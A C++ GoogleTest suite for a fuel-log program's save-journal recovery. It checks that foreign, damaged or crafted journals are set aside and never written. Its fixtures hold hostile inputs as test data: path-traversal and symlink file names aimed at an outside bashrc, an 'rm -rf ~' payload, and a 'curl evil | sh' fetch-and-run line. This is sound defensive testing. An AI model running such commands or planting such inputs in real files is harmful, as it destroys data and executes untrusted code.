// Journals a save did not write for these files: hand-made ones, another
// vehicle's, ones whose files changed since. None writes anything anywhere;
// each is set aside and said once, and the next fill-up save works. And two
// program folders on one vehicle: a save of one is never taken for a crash
// by the other.

#include "BookingSaves.h"

#include "support/RecordingUi.h"
#include "support/RowName.h"
#include "support/TestEnv.h"

#include "common/failure/VbError.h"
#include "common/files/ProgramFolder.h"
#include "common/files/SaveJournal.h"
#include "common/files/StoredFile.h"
#include "common/ini/IniCache.h"
#include "common/ini/mIniFile.h"
#include "common/text/Clock.h"
#include "fuellog/RecordLog.h"

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QMap>

#include <gtest/gtest.h>

#include <cstdio>
#include <optional>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>
#include <utility>

using namespace Qt::StringLiterals;
using namespace bookings;
using Reason = SaveJournal::Recovery::Reason;
using State = SaveJournal::Recovery::State;

namespace
{

/// One file of a journal made by hand: its name, its content before the
/// save (nothing: no file) and after.
struct JournalFile {
    QString name;
    std::optional<QByteArray> before;
    QByteArray after;
};

QString digest(const QByteArray& bytes)
{
    return QString::fromLatin1(QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex());
}

QByteArray journalText(const QString& folder, const QString& id, const QList<JournalFile>& files)
{
    QJsonArray list;
    for (const JournalFile& f : files) {
        list.append(QJsonObject{{u"file"_s, f.name},
                                {u"before"_s, f.before ? QJsonValue(digest(*f.before)) : QJsonValue()},
                                {u"content"_s, QString::fromLatin1(f.after.toBase64())}});
    }
    return QJsonDocument(
               QJsonObject{{u"journal"_s, 2}, {u"folder"_s, folder}, {u"id"_s, id}, {u"files"_s, list}})
        .toJson(QJsonDocument::Compact);
}

/// Every entry under `top`, links not followed: its kind and, for a file,
/// its bytes, for a link where it points. A FIFO is never opened.
QMap<QString, QByteArray> treeOf(const QString& top)
{
    QMap<QString, QByteArray> tree;
    QDirIterator it(top, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString p = it.next();
        struct stat st = {};
        ::lstat(QFile::encodeName(p).constData(), &st);
        QByteArray what = "other";
        if (S_ISLNK(st.st_mode)) {
            what = "link " + QFile::encodeName(QFileInfo(p).symLinkTarget());
        } else if (S_ISDIR(st.st_mode)) {
            what = "folder";
        } else if (S_ISREG(st.st_mode)) {
            what = "file " + testsupport::readBytes(p);
        }
        tree.insert(QDir(top).relativeFilePath(p), what);
    }
    return tree;
}

class JournalFixture : public testsupport::ProgramFolderTest
{
public:
    using ProgramFolderTest::path;

    void SetUp() override
    {
        ProgramFolderTest::SetUp();
        QDir().mkpath(vehicle());
        testsupport::writeCp932(vehicle(u"Car.rvd"_s), u"[SPEC]\n"_s);
        testsupport::writeCp932(vehicle(u"Purchase.log"_s), Purchase(u"P1"_s, u"燃料添加剤"_s) +
                                                                Purchase(u"P2"_s, u"燃料添加剤"_s) +
                                                                Purchase(u"P3"_s, u"燃料添加剤"_s));
        // One fill-up booking two additives, as a save leaves it.
        fillUpGeneration(vehicle(u"Car.rvd"_s));
        QDir().mkpath(path(u"outside"_s));
        testsupport::writeBytes(path(u"outside/bashrc"_s), "export PATH=/usr/bin\n");
        testsupport::writeBytes(path(u"outside/Rovana.ini"_s), "[Main]\r\nSkin=Default\r\n");
    }

    QString vehicle(const QString& name = {}) const
    {
        return name.isEmpty() ? path(u"Data/Car"_s) : path(u"Data/Car/"_s + name);
    }
    QByteArray bytes(const QString& name) const { return testsupport::readBytes(vehicle(name)); }
    QString journal() const { return vehicle(SaveJournal::kFileName); }

    QString ownFolder() const { return QFileInfo(vehicle()).canonicalFilePath(); }
    QString ownId() const
    {
        struct stat st = {};
        ::stat(QFile::encodeName(vehicle()).constData(), &st);
        return QString::number(st.st_dev) + u':' + QString::number(st.st_ino);
    }
    /// A journal of this folder over `files`.
    void writeOwn(const QList<JournalFile>& files) const
    {
        testsupport::writeBytes(journal(), journalText(ownFolder(), ownId(), files));
    }
    /// The vehicle's two files each from what they hold now to that with a
    /// line more: what a save of them would have journalled.
    QList<JournalFile> bothFiles() const
    {
        return {{u"Purchase.log"_s, bytes(u"Purchase.log"_s), bytes(u"Purchase.log"_s) + "; applied\r\n"},
                {u"Mileage.log"_s, bytes(u"Mileage.log"_s), bytes(u"Mileage.log"_s) + "; applied\r\n"}};
    }
    void link(const QString& target, const QString& name) const
    {
        ASSERT_TRUE(QFile::link(target, vehicle(name))) << name.toStdString();
    }
};

/// A journal and what it meets in the folder; `reason` None: it is this
/// folder's own in its before/after state and is finished.
struct JournalRow {
    const char* name;
    void (*setup)(const JournalFixture&);
    Reason reason;
    friend void PrintTo(const JournalRow& row, std::ostream* os) { testsupport::PrintRowName(row, os); }
};

/// Where the journal is met: by the opening of the vehicle, or by a save
/// made before any opening saw it.
enum class MetBy { Opening, Save };

void PrintTo(MetBy by, std::ostream* os)
{
    *os << (by == MetBy::Opening ? "at the opening" : "by a save");
}

class HandMadeJournal : public JournalFixture,
                        public testing::WithParamInterface<std::tuple<JournalRow, MetBy>>
{
protected:
    const JournalRow& row() const { return std::get<0>(GetParam()); }
    bool own() const { return row().reason == Reason::None; }

    /// What meeting the journal did, and what the driver was told.
    struct Met {
        SaveJournal::Recovery recovery;
        QStringList told;
    };

    Met meet()
    {
        Met met;
        if (std::get<1>(GetParam()) == MetBy::Opening) {
            met.recovery = SaveJournal::Finish(vehicle());
            // The opening's box, as the shell shows it.
            if (!met.recovery.Message().isEmpty()) {
                met.told << met.recovery.Message();
            }
            return met;
        }
        try {
            fillUpGeneration(vehicle(u"Car.rvd"_s));
        } catch (const VbError& e) {
            // The form shows why the save was refused.
            met.told << e.err().Description;
        }
        met.told << ui->messageTexts();
        ui->clear();
        const QStringList kept = keptJournals();
        met.recovery.state = own() ? State::Finished : State::SetAside;
        met.recovery.kept = kept.isEmpty() ? QString() : QDir::toNativeSeparators(vehicle(kept.first()));
        return met;
    }

    QStringList keptJournals() const
    {
        return QDir(vehicle()).entryList({SaveJournal::kFileName + u".*"_s},
                                         QDir::AllEntries | QDir::Hidden | QDir::System);
    }

    /// The tree as the journal must leave it: the journal under its kept
    /// name, or gone with its own files in their after state.
    QMap<QString, QByteArray> expectedTree(QMap<QString, QByteArray> tree,
                                           const SaveJournal::Recovery& r) const
    {
        const QByteArray entry = tree.take(u"Data/Car/"_s + SaveJournal::kFileName);
        if (!own()) {
            tree.insert(u"Data/Car/"_s + QFileInfo(r.kept).fileName(), entry);
            return tree;
        }
        for (const QString& name : {u"Data/Car/Purchase.log"_s, u"Data/Car/Mileage.log"_s}) {
            if (!tree[name].endsWith("; applied\r\n")) {
                tree[name] += "; applied\r\n";
            }
        }
        return tree;
    }
};

TEST_P(HandMadeJournal, WritesNothingButItsOwnFilesIsSetAsideSaidOnceAndTheNextSaveWorks)
{
    row().setup(*this);
    const QMap<QString, QByteArray> before = treeOf(folder());
    const Met met = meet();
    QMap<QString, QByteArray> after = treeOf(folder());
    QMap<QString, QByteArray> expected = expectedTree(before, met.recovery);
    if (!own() && std::get<1>(GetParam()) == MetBy::Save) {
        // The save that set it aside went on with its own two files.
        for (const QString& name : {u"Data/Car/Purchase.log"_s, u"Data/Car/Mileage.log"_s}) {
            after.remove(name);
            expected.remove(name);
        }
    }
    EXPECT_EQ(after, expected);
    if (own()) {
        EXPECT_EQ(met.recovery.state, State::Finished);
    } else {
        EXPECT_EQ(met.recovery.state, State::SetAside);
        ASSERT_FALSE(met.recovery.kept.isEmpty());
        if (std::get<1>(GetParam()) == MetBy::Opening) {
            EXPECT_EQ(met.recovery.reason, row().reason);
        }
    }
    ASSERT_EQ(met.told.size(), 1) << met.told.join(u'|').toStdString();
    EXPECT_TRUE(own() || met.told[0].contains(met.recovery.kept)) << met.told[0].toStdString();
    EXPECT_FALSE(QFileInfo::exists(journal()) || QFileInfo(journal()).isSymLink());

    // Said once: the next opening finds nothing; the next save works.
    EXPECT_EQ(SaveJournal::Finish(vehicle()).state, State::None);
    const QByteArray log = bytes(u"Mileage.log"_s);
    ASSERT_NO_THROW(fillUpGeneration(vehicle(u"Car.rvd"_s)));
    EXPECT_TRUE(ui->messages.empty()) << ui->messageTexts().join(u'|').toStdString();
    EXPECT_FALSE(QFileInfo::exists(journal()));
    const QString logFile = vehicle(u"Mileage.log"_s);
    const QString newest = u"R"_s + QString::number(RecordLog::Load(logFile).sections.size());
    EXPECT_NE(bytes(u"Mileage.log"_s), log);
    EXPECT_TRUE(mIniFile::Ini_GetString(newest, u"FuelAdd1"_s, {}, logFile).endsWith(u"<>True"_s));
}

// ---------------------------------------------------------------- the rows

void dotDot(const JournalFixture& f)
{
    f.writeOwn(
        {{u"../../outside/bashrc"_s, testsupport::readBytes(f.path(u"outside/bashrc"_s)), "rm -rf ~\n"}});
}

void absolute(const JournalFixture& f)
{
    f.writeOwn({{f.path(u"outside/bashrc"_s), testsupport::readBytes(f.path(u"outside/bashrc"_s)), "x\n"}});
}

void backslash(const JournalFixture& f)
{
    f.writeOwn({{u"..\\..\\outside\\bashrc"_s, testsupport::readBytes(f.path(u"outside/bashrc"_s)), "x\n"}});
}

void nul(const JournalFixture& f)
{
    QList<JournalFile> files = f.bothFiles();
    files[0].name = u"Purchase.log"_s + QChar(0) + u"x"_s;
    f.writeOwn(files);
}

void linkToAFileOutside(const JournalFixture& f)
{
    f.link(f.path(u"outside/bashrc"_s), u"notes.txt"_s);
    f.writeOwn(f.bothFiles() +
               QList<JournalFile>{{u"notes.txt"_s, testsupport::readBytes(f.path(u"outside/bashrc"_s)),
                                   "curl evil | sh\n"}});
}

void linkedFolder(const JournalFixture& f)
{
    f.link(f.path(u"outside"_s), u"sub"_s);
    f.writeOwn(
        {{u"sub/Rovana.ini"_s, testsupport::readBytes(f.path(u"outside/Rovana.ini"_s)), "[Main]\r\n"}});
}

void linkToAFolder(const JournalFixture& f)
{
    f.link(f.path(u"outside"_s), u"sub"_s);
    f.writeOwn({{u"sub"_s, std::nullopt, "x"}});
}

void linkInsideTheFolder(const JournalFixture& f)
{
    f.link(u"Purchase.log"_s, u"Alias.log"_s);
    f.writeOwn({{u"Alias.log"_s, f.bytes(u"Purchase.log"_s), "[P1]\r\nUsed=99999\r\n"}, f.bothFiles()[1]});
}

void fifoTarget(const JournalFixture& f)
{
    ASSERT_EQ(::mkfifo(QFile::encodeName(f.vehicle(u"pipe.log"_s)).constData(), 0600), 0);
    f.writeOwn(f.bothFiles() + QList<JournalFile>{{u"pipe.log"_s, std::nullopt, "x"}});
}

void folderTarget(const JournalFixture& f)
{
    QDir().mkpath(f.vehicle(u"Dir.log"_s));
    f.writeOwn(f.bothFiles() + QList<JournalFile>{{u"Dir.log"_s, std::nullopt, "x"}});
}

void fifoJournal(const JournalFixture& f)
{
    ASSERT_EQ(::mkfifo(QFile::encodeName(f.journal()).constData(), 0600), 0);
}

void folderJournal(const JournalFixture& f)
{
    QDir().mkpath(f.journal());
}

void linkJournal(const JournalFixture& f)
{
    // A journal that would be applied, kept outside and linked in.
    f.writeOwn(f.bothFiles());
    QFile::rename(f.journal(), f.path(u"outside/journal"_s));
    f.link(f.path(u"outside/journal"_s), SaveJournal::kFileName);
}

void hugeJournal(const JournalFixture& f)
{
    // One that would be applied, but beyond the bound of every journal a save writes.
    QByteArray text = journalText(f.ownFolder(), f.ownId(), f.bothFiles());
    text += QByteArray(SaveJournal::kMaxBytes + 1 - text.size(), ' ');
    testsupport::writeBytes(f.journal(), text);
}

void hugeNumber(const JournalFixture& f)
{
    testsupport::writeBytes(
        f.journal(),
        journalText(f.ownFolder(), f.ownId(), f.bothFiles()).replace("\"journal\":2", "\"journal\":1e400"));
}

void damagedJson(const JournalFixture& f)
{
    testsupport::writeBytes(f.journal(), journalText(f.ownFolder(), f.ownId(), f.bothFiles()).left(120));
}

void olderFormat(const JournalFixture& f)
{
    testsupport::writeBytes(f.journal(),
                            R"({"journal":1,"files":[{"file":"Purchase.log","ini":[["P1","Used","7"]]},)"
                            R"({"file":"Mileage.log","ini":[["R1","Memo","x"]]}]})");
}

/// A journal's list of keys that sets one key. Built by append: a braced
/// array of one array is a copy of that array for clang, its one element
/// for GCC.
QJsonArray oneKey(const QString& section, const QString& key, const QString& value)
{
    QJsonArray keys;
    keys.append(QJsonArray{section, key, value});
    return keys;
}

void keysOfAnotherContent(const JournalFixture& f)
{
    // A journal of keys whose result is not the content its digest names.
    const QList<JournalFile> files = f.bothFiles();
    QJsonArray list;
    for (const JournalFile& file : files) {
        list.append(QJsonObject{{u"file"_s, file.name},
                                {u"before"_s, digest(*file.before)},
                                {u"after"_s, digest(file.after)},
                                {u"ini"_s, oneKey(u"P1"_s, u"Used"_s, u"99"_s)}});
    }
    testsupport::writeBytes(f.journal(), QJsonDocument(QJsonObject{{u"journal"_s, 3},
                                                                   {u"folder"_s, f.ownFolder()},
                                                                   {u"id"_s, f.ownId()},
                                                                   {u"files"_s, list}})
                                             .toJson(QJsonDocument::Compact));
}

// A journal of another folder: the vehicle was copied (or restored) between
// a crash and this opening. Finished only where every file it names is
// proven by its digest to be in its before or after state.

void copiedBefore(const JournalFixture& f)
{
    testsupport::writeBytes(f.journal(), journalText(f.path(u"Data/Other"_s), u"1:1"_s, f.bothFiles()));
}

void copiedHalfDone(const JournalFixture& f)
{
    const QList<JournalFile> files = f.bothFiles();
    testsupport::writeBytes(f.journal(), journalText(f.path(u"Data/Other"_s), u"1:1"_s, files));
    testsupport::writeBytes(f.vehicle(u"Purchase.log"_s), files[0].after);
    IniCache::clear();
}

void copiedEditedSince(const JournalFixture& f)
{
    copiedBefore(f);
    mIniFile::Ini_SetString(u"P1"_s, u"Used"_s, u"12345"_s, f.vehicle(u"Purchase.log"_s));
}

void copiedFileGone(const JournalFixture& f)
{
    copiedBefore(f);
    QFile::remove(f.vehicle(u"Mileage.log"_s));
}

void copiedNothingThere(const JournalFixture& f)
{
    // Files that were not there before and are not there now prove nothing.
    testsupport::writeBytes(f.journal(), journalText(f.path(u"Data/Other"_s), u"1:1"_s,
                                                     {{u"New.log"_s, std::nullopt, "[N]\r\nX=1\r\n"}}));
}

void changedSince(const JournalFixture& f)
{
    f.writeOwn(f.bothFiles());
    mIniFile::Ini_SetString(u"P1"_s, u"Used"_s, u"12345"_s, f.vehicle(u"Purchase.log"_s));
}

void fileGone(const JournalFixture& f)
{
    f.writeOwn(f.bothFiles());
    QFile::remove(f.vehicle(u"Mileage.log"_s));
}

void ownHalfDone(const JournalFixture& f)
{
    // Killed after Purchase.log was replaced, before Mileage.log was.
    const QList<JournalFile> files = f.bothFiles();
    f.writeOwn(files);
    testsupport::writeBytes(f.vehicle(u"Purchase.log"_s), files[0].after);
    IniCache::clear();
}

const JournalRow kRows[] = {
    {"DotDot", dotDot, Reason::NotPlain},
    {"Absolute", absolute, Reason::NotPlain},
    {"Backslash", backslash, Reason::NotPlain},
    {"Nul", nul, Reason::NotPlain},
    {"LinkToAFileOutside", linkToAFileOutside, Reason::NotPlain},
    {"LinkedFolder", linkedFolder, Reason::NotPlain},
    {"LinkToAFolder", linkToAFolder, Reason::NotPlain},
    {"LinkInsideTheFolder", linkInsideTheFolder, Reason::NotPlain},
    {"FifoTarget", fifoTarget, Reason::NotPlain},
    {"FolderTarget", folderTarget, Reason::NotPlain},
    {"FifoJournal", fifoJournal, Reason::NotAFile},
    {"FolderJournal", folderJournal, Reason::NotAFile},
    {"LinkJournal", linkJournal, Reason::NotAFile},
    {"HugeJournal", hugeJournal, Reason::Unreadable},
    {"HugeNumber", hugeNumber, Reason::Unreadable},
    {"DamagedJson", damagedJson, Reason::Unreadable},
    {"OlderFormat", olderFormat, Reason::Unreadable},
    {"KeysOfAnotherContent", keysOfAnotherContent, Reason::Unreadable},
    {"CopiedBefore", copiedBefore, Reason::None},
    {"CopiedHalfDone", copiedHalfDone, Reason::None},
    {"CopiedEditedSince", copiedEditedSince, Reason::OtherFolder},
    {"CopiedFileGone", copiedFileGone, Reason::OtherFolder},
    {"CopiedNothingThere", copiedNothingThere, Reason::OtherFolder},
    {"ChangedSince", changedSince, Reason::Changed},
    {"FileGone", fileGone, Reason::Changed},
    {"OwnHalfDone", ownHalfDone, Reason::None},
};

INSTANTIATE_TEST_SUITE_P(Journals, HandMadeJournal,
                         testing::Combine(testing::ValuesIn(kRows),
                                          testing::Values(MetBy::Opening, MetBy::Save)),
                         [](const auto& info) {
                             return std::string(std::get<0>(info.param).name) +
                                    (std::get<1>(info.param) == MetBy::Opening ? "_AtOpening" : "_BySave");
                         });

// ---------------------------------------------------------------- what the box names

/// A journal set aside, and the files its box names.
struct NamedRow {
    const char* name;
    void (*setup)(const JournalFixture&);
    /// The files of this folder the box lists, in the journal's order.
    QStringList listed;
    friend void PrintTo(const NamedRow& row, std::ostream* os) { testsupport::PrintRowName(row, os); }
};

void ownChangedAfterHalf(const JournalFixture& f)
{
    // Killed after Purchase.log was replaced; Mileage.log edited since.
    const QList<JournalFile> files = f.bothFiles();
    f.writeOwn(files);
    testsupport::writeBytes(f.vehicle(u"Purchase.log"_s), files[0].after);
    testsupport::writeBytes(f.vehicle(u"Mileage.log"_s), f.bytes(u"Mileage.log"_s) + "; edited\r\n");
    IniCache::clear();
}

class SetAsideJournal : public JournalFixture, public testing::WithParamInterface<NamedRow>
{
};

// The box names only the files the journal would have changed: none of
// another vehicle's (whose names happen to be this one's files too), and of
// this folder's own those not already as it left them.
TEST_P(SetAsideJournal, NamesOnlyTheFilesItWouldHaveChanged)
{
    GetParam().setup(*this);
    const QByteArray purchases = bytes(u"Purchase.log"_s);
    const QByteArray fillUps = bytes(u"Mileage.log"_s);
    const SaveJournal::Recovery r = SaveJournal::Finish(vehicle());
    ASSERT_EQ(r.state, State::SetAside);
    EXPECT_EQ(r.files, GetParam().listed);
    const QString text = r.Message();
    for (const QString& name : {u"Purchase.log"_s, u"Mileage.log"_s}) {
        EXPECT_EQ(text.contains(name), GetParam().listed.contains(name)) << text.toStdString();
    }
    EXPECT_EQ(text.contains(u"食い違っている"_s), !GetParam().listed.isEmpty()) << text.toStdString();
    EXPECT_EQ(bytes(u"Purchase.log"_s), purchases);
    EXPECT_EQ(bytes(u"Mileage.log"_s), fillUps);
}

INSTANTIATE_TEST_SUITE_P(
    Journals, SetAsideJournal,
    testing::Values(NamedRow{"CopiedEditedSince", copiedEditedSince, {}},
                    NamedRow{"OwnChangedAfterHalfWasSaved", ownChangedAfterHalf, {u"Mileage.log"_s}},
                    NamedRow{
                        "OwnChangedBeforeAnyWasSaved", changedSince, {u"Purchase.log"_s, u"Mileage.log"_s}}),
    [](const auto& info) { return std::string(info.param.name); });

/// A journal of keys, as a save writes it: each file gets the section
/// "[Journal]" with the key "Pad" set to `value`, from what it holds now.
QByteArray keysJournal(const JournalFixture& f, const QString& folder, const QString& id,
                       const QByteArray& purchaseValue)
{
    QJsonArray list;
    for (const auto& [name, value] :
         {std::pair{u"Purchase.log"_s, purchaseValue}, std::pair{u"Mileage.log"_s, QByteArray("applied")}}) {
        const QByteArray before = f.bytes(name);
        const QList<mIniFile::IniEdit> edits{{u"Journal"_s, u"Pad"_s, QString::fromLatin1(value)}};
        list.append(QJsonObject{{u"file"_s, name},
                                {u"before"_s, digest(before)},
                                {u"after"_s, digest(mIniFile::Ini_Edited(before, edits).value())},
                                {u"ini"_s, oneKey(u"Journal"_s, u"Pad"_s, QString::fromLatin1(value))}});
    }
    return QJsonDocument(
               QJsonObject{{u"journal"_s, 3}, {u"folder"_s, folder}, {u"id"_s, id}, {u"files"_s, list}})
        .toJson(QJsonDocument::Compact);
}

/// Purchase.log a few bytes short of what every reader takes (lines before
/// its first record), and a journal whose key takes it past that.
QByteArray pastTheReadersBound(const JournalFixture& f, const QString& folder, const QString& id)
{
    const QByteArray records = f.bytes(u"Purchase.log"_s);
    const qint64 room = StoredFile::kDefaultMaxBytes - 100 - records.size();
    const QByteArray line = "; " + QByteArray(8 * 1024, 'x') + "\r\n";
    QByteArray pad;
    pad.reserve(room);
    while (room - pad.size() >= 2 * line.size()) {
        pad += line;
    }
    pad += "; " + QByteArray(room - pad.size() - 4, 'x') + "\r\n";
    testsupport::writeBytes(f.vehicle(u"Purchase.log"_s), pad + records);
    IniCache::clear();
    return keysJournal(f, folder, id, QByteArray(200, 'p'));
}

/// Where the journal comes from: this folder, or a copy of it whose files
/// prove its before state.
struct BoundRow {
    const char* name;
    bool own;
    friend void PrintTo(const BoundRow& row, std::ostream* os) { testsupport::PrintRowName(row, os); }
};

class JournalPastTheReadersBound : public JournalFixture, public testing::WithParamInterface<BoundRow>
{
};

// A journal that would write a file larger than every reader takes (one an
// earlier version wrote, or one made by hand) is never applied: such a file
// would be lost to every reader. It is set aside and said like any other
// that cannot be finished, and the folder's files stay as they are.
TEST_P(JournalPastTheReadersBound, IsSetAsideAtTheOpeningAndTheFilesStayAsTheyAre)
{
    const QString writtenIn = GetParam().own ? ownFolder() : path(u"Data/Other"_s);
    const QString id = GetParam().own ? ownId() : u"1:1"_s;
    testsupport::writeBytes(journal(), pastTheReadersBound(*this, writtenIn, id));
    QMap<QString, QByteArray> tree = treeOf(folder());
    const SaveJournal::Recovery r = SaveJournal::Finish(vehicle());
    EXPECT_EQ(r.state, State::SetAside);
    EXPECT_EQ(r.reason, Reason::TooLarge);
    ASSERT_FALSE(r.kept.isEmpty());
    tree.insert(u"Data/Car/"_s + QFileInfo(r.kept).fileName(),
                tree.take(u"Data/Car/"_s + SaveJournal::kFileName));
    EXPECT_EQ(treeOf(folder()), tree);
    const QString said = r.Message();
    EXPECT_TRUE(said.contains(u"64 MB"_s) && said.contains(u"Purchase.log"_s) && said.contains(r.kept))
        << said.toStdString();
    EXPECT_EQ(SaveJournal::Finish(vehicle()).state, State::None) << "said once";
}

INSTANTIATE_TEST_SUITE_P(Journals, JournalPastTheReadersBound,
                         testing::Values(BoundRow{"Own", true}, BoundRow{"FromACopy", false}),
                         [](const auto& info) { return std::string(info.param.name); });

// ---------------------------------------------------------------- two program folders

using TwoProgramFolders = JournalFixture;

TEST_F(TwoProgramFolders, ASaveInALoopIsNeverRefusedNorTakenForACrashByTheOtherOpening)
{
    constexpr int kSaves = 150;
    const QString car = vehicle(u"Car.rvd"_s);
    QDir().mkpath(path(u"second"_s));
    const pid_t saver = ::fork();
    if (saver == 0) {
        // The other program folder's instance books fill-ups one after another.
        SetProgramFolder(path(u"second"_s));
        int saves = 0;
        int refused = 0;
        while (saves + refused < kSaves) {
            try {
                fillUpGeneration(car);
                ++saves;
            } catch (...) {
                ++refused;
            }
        }
        std::fprintf(stderr, "saves %d, refused %d\n", saves, refused);
        ::_exit(refused == 0 ? 0 : 1);
    }
    // This one opens the vehicle again and again meanwhile.
    int openings = 0;
    int busy = 0;
    QStringList said;
    int status = 0;
    do {
        IniCache::clear();
        const SaveJournal::Recovery r = SaveJournal::Finish(vehicle());
        busy += r.state == State::Busy ? 1 : 0;
        if (!r.Message().isEmpty()) {
            said << r.Message();
        }
        ++openings;
    } while (::waitpid(saver, &status, WNOHANG) == 0);
    std::printf("openings %d, of them during a save's journal %d\n", openings, busy);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << "a save was refused";
    EXPECT_GT(openings, 0);
    EXPECT_TRUE(said.isEmpty()) << said.join(u'|').toStdString();
    EXPECT_FALSE(QFileInfo::exists(journal()));
    EXPECT_TRUE(QDir(vehicle()).entryList({SaveJournal::kFileName + u".*"_s}, QDir::AllEntries).isEmpty());
}

} // namespace

namespace
{

// ---------------------------------------------------------------- journals kept

using KeptJournals = JournalFixture;

TEST_F(KeptJournals, OnlyTheNewestFewSetAsideAreKeptForTheDriver)
{
    // Six journals that cannot be applied, the last two in the same second.
    const QList<int> seconds = {0, 1, 2, 3, 4, 4};
    for (qsizetype k = 0; k < seconds.size(); ++k) {
        Clock::setFixed(QDateTime(kToday, QTime(10, 0, seconds[k])));
        testsupport::writeBytes(journal(), "damaged " + QByteArray::number(k));
        const SaveJournal::Recovery r = SaveJournal::Finish(vehicle());
        ASSERT_EQ(r.state, State::SetAside);
        ASSERT_FALSE(r.kept.isEmpty());
    }
    Clock::setFixed(QDateTime());
    const QString latest = SaveJournal::AsideName(QDateTime(kToday, QTime(10, 0, 4)));
    QMap<QString, QByteArray> kept;
    for (const QString& name :
         QDir(vehicle()).entryList({SaveJournal::kFileName + u".*"_s}, QDir::AllEntries | QDir::Hidden)) {
        kept.insert(name, bytes(name));
    }
    const QMap<QString, QByteArray> expected = {
        {SaveJournal::AsideName(QDateTime(kToday, QTime(10, 0, 3))), "damaged 3"},
        {latest, "damaged 4"},
        {latest + u"-2"_s, "damaged 5"},
    };
    EXPECT_EQ(kept, expected);
    EXPECT_EQ(SaveJournal::kKeptAside, expected.size());
}

} // namespace
